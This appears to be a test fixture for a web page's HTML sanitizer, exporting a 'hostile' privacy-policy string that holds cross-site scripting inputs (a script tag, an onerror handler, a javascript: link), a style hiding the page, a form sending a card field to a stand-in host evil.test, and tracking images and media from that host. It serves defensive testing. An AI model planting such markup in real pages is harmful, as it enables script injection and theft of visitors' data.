// A policy document as a careless or hostile server might send it: a script, an event
// attribute, a "javascript:" link, a style, a form, pictures and media of another host (each
// would make every visitor's browser call it), and links the page must handle.
export const HOSTILE_POLICY = [
  '<p style="color:red">Privacy notice</p>',
  '<script>window.__ran = true;</script>',
  '<img src="x" onerror="window.__ran = true">',
  '<a href="javascript:window.__ran = true">Click</a>',
  '<style>body { display: none }</style>',
  '<form action="https://evil.test"><input name="card"></form>',
  '<a href="/terms-and-use">Terms of use</a>',
  '<a href="https://elsewhere.test/about">Elsewhere</a>',
  '<a href="mailto:help@savorly.test">Mail us</a>',
  '<a href="tel:+441130000000">Call us</a>',
  '<a href="data:text/html,hi">Data</a>',
  '<img src="https://evil.test/t.gif" alt="Our seal">',
  '<img src="//evil.test/p.gif" srcset="https://evil.test/p2.gif 2x">',
  '<img src="https://cdn.savorly.co.uk/seal.png" srcset="https://evil.test/s2.gif 2x" alt="Seal">',
  '<video poster="https://evil.test/v.png"><source src="https://evil.test/v.mp4"></video>',
  '<table background="https://evil.test/b.png"><tr><td>Our tables</td></tr></table>',
].join('');
